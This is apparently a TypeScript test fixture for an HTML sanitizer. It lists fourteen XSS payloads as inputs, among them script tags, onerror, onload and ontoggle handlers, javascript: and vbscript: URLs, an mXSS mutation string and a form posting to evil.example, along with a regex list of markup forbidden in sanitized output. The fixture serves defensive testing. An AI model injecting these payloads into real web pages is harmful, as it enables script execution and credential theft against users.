// Markup that must never run, for every test of a screen that shows outside rich text.
// Each case names what would carry the attack; the sanitized result keeps none of it.

export const xssCases: Array<[name: string, html: string]> = [
  ['a script element', `<p>正文</p><script>window.__xss='script'</script>`],
  ['an image error handler', `<img src=x onerror="window.__xss='img'">`],
  ['an svg load handler', `<svg onload="window.__xss='svg'"><circle r="1"/></svg>`],
  ['a javascript: link', `<a href="javascript:window.__xss='link'">点我</a>`],
  ['a javascript: link with spaces and case', `<a href=" JaVa\tScRiPt:window.__xss='link2'">点我</a>`],
  ['a data: picture', `<img src="data:image/svg+xml,<svg onload=window.__xss='data'>">`],
  ['an iframe', `<iframe src="https://example.com"></iframe>`],
  ['a style element and a style attribute', `<style>body{display:none}</style><p style="background:url(https://evil.example/x)">样式</p>`],
  ['a form with a field', `<form action="https://evil.example"><input name="password"></form>`],
  ['a vbscript: picture in a table cell', `<table><tr><td><img src="vbscript:msgbox(1)"></td></tr></table>`],
  ['mutation through math and style', `<math><mtext><table><mglyph><style><img src=x onerror=window.__xss='mxss'>`],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:alert(1)">`],
  ['an object and an embed', `<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">`],
  ['a details toggle handler', `<details open ontoggle="window.__xss='details'">x</details>`],
]

/** What no sanitized result may contain, whatever went in. */
export const forbiddenMarkup = [/<script/i, /<style/i, /<iframe/i, /<form/i, /<input/i, /<svg/i, /<math/i, /<meta/i, /<object/i, /<embed/i, /\son\w+\s*=/i, /javascript:/i, /vbscript:/i, /data:/i, /style=/i]
